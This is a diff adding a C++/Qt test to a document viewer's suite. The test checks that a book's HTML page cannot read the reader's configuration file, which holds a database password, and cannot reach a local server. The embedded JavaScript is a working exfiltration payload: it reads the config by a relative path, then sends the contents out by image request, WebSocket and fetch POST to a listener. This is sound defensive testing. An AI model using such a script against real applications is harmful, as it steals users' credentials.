@@ -20,8 +20,11 @@
 
 #include <QBuffer>
 #include <QEventLoop>
+#include <QFile>
 #include <QPainter>
 #include <QPdfWriter>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTimer>
 
 namespace {
@@ -221,6 +224,63 @@ TEST_F(ViewersDbTest, AFlashElementPlaysItsFlvThroughTheVideoPlayerMovie)
     EXPECT_EQ(flash.Player()->Video()->VideoHeight, kFixtureHeight);
     EXPECT_TRUE(flash.Player()->Video()->ErrorText.isEmpty());
     flash.Detach();
+}
+
+// A book's page shares the protocol's origin with everything the protocol serves: it tries to
+// read the reader's configuration (with the database password) and to send what it read to a
+// server on this machine by a fetch, a picture and a web socket. It gets neither: the
+// configuration is not served, and no request reaches the listener.
+TEST_F(ViewersDbTest, ABooksPageCannotReadTheConfigurationNorReachAnyServer)
+{
+    QFile config(dir.File("Libro.cfg"));
+    ASSERT_TRUE(config.open(QIODevice::WriteOnly));
+    config.write("[Database]\nDatabase.Password=secreto\n");
+    config.close();
+    QTcpServer listener;
+    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
+    int connections = 0;
+    QObject::connect(&listener, &QTcpServer::newConnection, &listener, [&] {
+        while (QTcpSocket* socket = listener.nextPendingConnection()) {
+            ++connections;
+            socket->abort();
+            socket->deleteLater();
+        }
+    });
+    const QString server = QStringLiteral("127.0.0.1:%1").arg(listener.serverPort());
+    kovtest::RunScript(bookPath, QStringLiteral("INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (7, 6, 'fuga.htm');\n"));
+    SetContent(7, QStringLiteral(
+        "<html><body><script>"
+        "const server = '%1';"
+        "const tried = (promise) => promise.then(() => 0, () => 0);"
+        "const read = new Promise(done => { const x = new XMLHttpRequest();"
+        "  x.onload = () => done(x.responseText); x.onerror = () => done('nada');"
+        "  x.open('GET', '../../file/0/Libro.cfg'); x.send(); });"
+        "read.then(text => {"
+        "  const leaked = String(text);"
+        "  const picture = new Promise(done => { const i = new Image(); i.onload = i.onerror = done;"
+        "    i.src = 'http://' + server + '/p?' + encodeURIComponent(leaked); });"
+        "  const socket = new Promise(done => { try { const w = new WebSocket('ws://' + server + '/w');"
+        "    w.onerror = w.onclose = done; } catch (e) { done(); } });"
+        "  const sent = fetch('http://' + server + '/f', {method: 'POST', mode: 'no-cors', body: leaked});"
+        "  Promise.all([tried(sent), picture, socket]).then(() => { document.title = 'hecho:' + leaked; });"
+        "});"
+        "</script></body></html>").arg(server).toUtf8());
+
+    auto* browser = dynamic_cast<TCppWebBrowser*>(CreateFileViewer(host.GetHandle(), QStringLiteral("fuga.htm")));
+    ASSERT_TRUE(browser);
+    OpenFileInViewer(browser, BuildElementUrl(QStringLiteral("fuga.htm"), 7, false));
+    QString title;
+    auto finished = [&] {
+        title = browser->EvaluateScript(QStringLiteral("document.title"), 1000);
+        return title.startsWith(QLatin1String("hecho:"));
+    };
+    ASSERT_TRUE(Wait(finished)) << title.toStdString();
+    EXPECT_FALSE(title.contains(QLatin1String("secreto"))) << title.toStdString();
+    // Whatever reached the listener has been handed to it by now: the page waited for every
+    // attempt to end, and the listener hears of a connection before the page's attempt ends.
+    QCoreApplication::processEvents();
+    EXPECT_EQ(connections, 0);
+    DestroyWindow(browser->Handle());
 }
 
 }  // namespace
